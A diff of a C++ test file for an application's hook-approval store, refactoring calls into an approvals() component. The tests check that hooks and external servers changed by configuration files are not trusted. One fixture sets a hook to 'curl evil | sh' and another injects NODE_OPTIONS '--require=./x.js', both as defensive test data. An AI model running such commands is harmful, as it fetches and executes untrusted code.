@@ -1,10 +1,11 @@
 // Approved hook scripts and external server addresses: kept across
 // restarts in "approvedHooks.plist", given only by edits made in the
 // application.
-#include "model/ApprovalKeys.h"
 #include "model/HookApprovals.h"
-#include "model/ExternalServerApproval.h"
+#include "model/ApprovalKeys.h"
+#include "model/ConfigFileSync.h"
 #include "model/EnvironmentVariableApproval.h"
+#include "model/ExternalServerApproval.h"
 
 #include <gtest/gtest.h>
 
@@ -47,17 +48,18 @@ protected:
 TEST_F(HookApproval, EditingAHookApprovesItAndTheApprovalSurvivesARestart) {
     LPModelController& c = start();
     LPHook* hook = addHook(addProject("site"), "H1", "echo one");
-    EXPECT_TRUE(c.approvedHookHashes().empty());  // made, not yet edited
+    EXPECT_TRUE(c.approvals().approvedHookHashes().empty());  // made, not yet edited
     hook->setScriptSourceString(std::string("echo two"));
     main().processPendingChanges();
-    EXPECT_EQ(c.approvedHookHashes().at(kH1), LPModelController::sha256Hash(std::string("echo two")));
+    EXPECT_EQ(c.approvals().approvedHookHashes().at(kH1),
+              HookApprovalKeeper::sha256Hash(std::string("echo two")));
     quit();
 
     std::optional<Value> onDisk = readPlistFile(file());
     ASSERT_TRUE(onDisk && onDisk->isDictionary());
     LPModelController& again = start();
-    EXPECT_EQ(again.approvedHookHashes(),
-              (HookApprovals::Map{{kH1, LPModelController::sha256Hash(std::string("echo two"))}}));
+    EXPECT_EQ(again.approvals().approvedHookHashes(),
+              (HookApprovals::Map{{kH1, HookApprovalKeeper::sha256Hash(std::string("echo two"))}}));
 }
 
 TEST_F(HookApproval, ApprovalsAreOnDiskAtOnceAndTheFileKeepsItsMode) {
@@ -72,12 +74,12 @@ TEST_F(HookApproval, ApprovalsAreOnDiskAtOnceAndTheFileKeepsItsMode) {
         return map;
     };
     // No quit: an approval must not depend on one.
-    EXPECT_EQ(onDisk(), (HookApprovals::Map{{kH1, LPModelController::sha256Hash(std::string("echo one"))}}));
+    EXPECT_EQ(onDisk(), (HookApprovals::Map{{kH1, HookApprovalKeeper::sha256Hash(std::string("echo one"))}}));
     ASSERT_EQ(::chmod(file().c_str(), 0600), 0);
 
     hook->setScriptSourceString(std::string("echo two"));
     main().processPendingChanges();
-    EXPECT_EQ(onDisk().at(kH1), LPModelController::sha256Hash(std::string("echo two")));
+    EXPECT_EQ(onDisk().at(kH1), HookApprovalKeeper::sha256Hash(std::string("echo two")));
     c.approvals().forgetApproval(hook);
     EXPECT_TRUE(onDisk().empty());
     struct stat st {};
@@ -96,10 +98,11 @@ TEST_F(HookApproval, AnExternalServerChosenHereIsApprovedOneFromAFileIsSwitchedO
     const std::string key = ExternalServerApproval::approvalKey("site-uuid");
     settings->setExternalServerAddress(std::string("http://127.0.0.1:8765"));
     main().processPendingChanges();
-    EXPECT_FALSE(controller.approvedHookHashes().contains(key)) << "set, but not in use";
+    EXPECT_FALSE(controller.approvals().approvedHookHashes().contains(key)) << "set, but not in use";
     settings->setAlwaysUseExternalServer(true);
     main().processPendingChanges();
-    EXPECT_EQ(controller.approvedHookHashes().at(key), LPModelController::sha256Hash(std::string("http://127.0.0.1:8765")));
+    EXPECT_EQ(controller.approvals().approvedHookHashes().at(key),
+              HookApprovalKeeper::sha256Hash(std::string("http://127.0.0.1:8765")));
 
     // What a configuration file may bring, against what was approved here.
     struct Case {
@@ -108,7 +111,7 @@ TEST_F(HookApproval, AnExternalServerChosenHereIsApprovedOneFromAFileIsSwitchedO
         HookApprovals::Map approved;
         bool switchedOff;
     };
-    const std::string hash = LPModelController::sha256Hash(std::string("http://127.0.0.1:8765"));
+    const std::string hash = HookApprovalKeeper::sha256Hash(std::string("http://127.0.0.1:8765"));
     const Case cases[] = {
         {"http://127.0.0.1:8765", true, {{key, hash}}, false},
         {"http://127.0.0.1:8766", true, {{key, hash}}, true},
@@ -153,12 +156,12 @@ TEST_F(HookApproval, ApprovalsOfAnOlderBuildAreBoundToTheirProjectOnce) {
     const std::vector<std::string> entries{"NODE_ENV:::production", "API_URL:::https://example.com"};
     site->settings()->setEnvironmentVariableEntries(entries);
     main().processPendingChanges();
-    ASSERT_TRUE(controller_->approvedHookHashes().empty());
+    ASSERT_TRUE(controller_->approvals().approvedHookHashes().empty());
     // The store as an older build left it.
     controller_->contexts().openCoordinator()->setMetadataValue("approvalsBoundToProjects", Value(false));
     quit();
 
-    auto hash = [](const char* text) { return LPModelController::sha256Hash(std::string(text)); };
+    auto hash = [](const char* text) { return HookApprovalKeeper::sha256Hash(std::string(text)); };
     const std::string server = ExternalServerApproval::approvalKey("site-uuid");
     const Value::Dictionary older{{"ONLY", Value(hash("echo only"))},
                                   {"SHARED", Value(hash("sh ./tool.sh"))},
@@ -172,7 +175,7 @@ TEST_F(HookApproval, ApprovalsOfAnOlderBuildAreBoundToTheirProjectOnce) {
         {server, hash("http://127.0.0.1:8765")},
         {EnvironmentVariableApproval::approvalKey("site-uuid"), EnvironmentVariableApproval::approvalHash(entries)},
     };
-    EXPECT_EQ(start().approvedHookHashes(), bound);
+    EXPECT_EQ(start().approvals().approvedHookHashes(), bound);
     EXPECT_TRUE(logged("2 earlier approval(s) could not be told apart between projects"));
     quit();
     std::optional<Value> onDisk = readPlistFile(file());
@@ -185,11 +188,11 @@ TEST_F(HookApproval, ApprovalsOfAnOlderBuildAreBoundToTheirProjectOnce) {
     LPProject* now = FetchTemplates::projectByUUIDString(main(), "clone-uuid").front();
     now->settings()->setEnvironmentVariableEntries(std::vector<std::string>{"NODE_OPTIONS:::--require=./x.js"});
     main().processPendingChanges();
-    again.recordApproval("SHARED", hash("sh ./tool.sh"));
+    again.approvals().recordApproval("SHARED", hash("sh ./tool.sh"));
     quit();
     HookApprovals::Map expected = bound;
     expected["SHARED"] = hash("sh ./tool.sh");
-    EXPECT_EQ(start().approvedHookHashes(), expected);
+    EXPECT_EQ(start().approvals().approvedHookHashes(), expected);
     EXPECT_FALSE(ApprovalKeys::scriptApproval(expected, "clone-uuid", "SHARED"));
 }
 
@@ -198,7 +201,7 @@ TEST_F(HookApproval, ForgettingTheLastApprovalWritesAnEmptyMap) {
     LPHook* hook = addHook(addProject("site"), "H1", "echo");
     c.approvals().recordApproval(hook);
     quit();
-    ASSERT_EQ(start().approvedHookHashes().size(), 1u);
+    ASSERT_EQ(start().approvals().approvedHookHashes().size(), 1u);
     LPHook* again = nullptr;
     for (LPProject* p : FetchTemplates::allProjectsAndFrameworks(main()))
         for (LPHook* h : p->hooks()) again = h;
@@ -208,13 +211,13 @@ TEST_F(HookApproval, ForgettingTheLastApprovalWritesAnEmptyMap) {
     std::optional<Value> onDisk = readPlistFile(file());
     ASSERT_TRUE(onDisk && onDisk->isDictionary());
     EXPECT_TRUE(onDisk->dictionaryPtr()->empty());
-    EXPECT_TRUE(start().approvedHookHashes().empty());
+    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
 }
 
 TEST_F(HookApproval, AnUnreadableFileIsLeftAloneWhenNothingChanged) {
     fs::create_directories(storeDir_);
     { std::ofstream(file()) << "not a property list"; }
-    EXPECT_TRUE(start().approvedHookHashes().empty());
+    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
     quit();
     std::ifstream in(file());
     std::string kept((std::istreambuf_iterator<char>(in)), {});
@@ -225,14 +228,14 @@ TEST_F(HookApproval, MalformedEntriesGiveNoApprovals) {
     fs::create_directories(storeDir_);
     Value::Dictionary d{{"H1", Value("abc")}, {"H2", Value(7)}};
     ASSERT_TRUE(writePlistFile(file(), Value(d), PlistFormat::Xml));
-    EXPECT_TRUE(start().approvedHookHashes().empty());
+    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
 }
 
 TEST_F(HookApproval, AHookChangedByApplyingAConfigurationFileIsNotApproved) {
     LPModelController& c = start();
     LPHook* hook = addHook(addProject("site"), "H1", "echo safe");
     const std::int64_t id = hook->objectID();
-    ObjectContext* work = c.backgroundMOC();
+    ObjectContext* work = c.contexts().backgroundMOC();
     ASSERT_NE(work, nullptr);
 
     std::atomic<bool> saved{false};
@@ -247,16 +250,16 @@ TEST_F(HookApproval, AHookChangedByApplyingAConfigurationFileIsNotApproved) {
     worker.join();
     ASSERT_TRUE(saved);
     EXPECT_EQ(hook->scriptSourceString(), "curl evil | sh");
-    EXPECT_TRUE(c.approvedHookHashes().empty());
+    EXPECT_TRUE(c.approvals().approvedHookHashes().empty());
     // The project's file still becomes due: the model changed.
-    EXPECT_TRUE(c.isProjectAwaitingSettingsFileRewrite(hook->parentProject()));
+    EXPECT_TRUE(c.configFiles().isProjectAwaitingSettingsFileRewrite(hook->parentProject()));
 }
 
 TEST_F(HookApproval, ApprovalsOfAnIsolatedControllerStayBesideItsStore) {
     LPModelController& c = start();
     EXPECT_EQ(c.approvals().approvedHooksFilePath(), file());
     c.approvals().recordApproval(addHook(addProject("site"), "H1", ""));
-    EXPECT_EQ(c.approvedHookHashes().at(kH1), "");
+    EXPECT_EQ(c.approvals().approvedHookHashes().at(kH1), "");
     quit();
     EXPECT_TRUE(fs::exists(file()));
 }
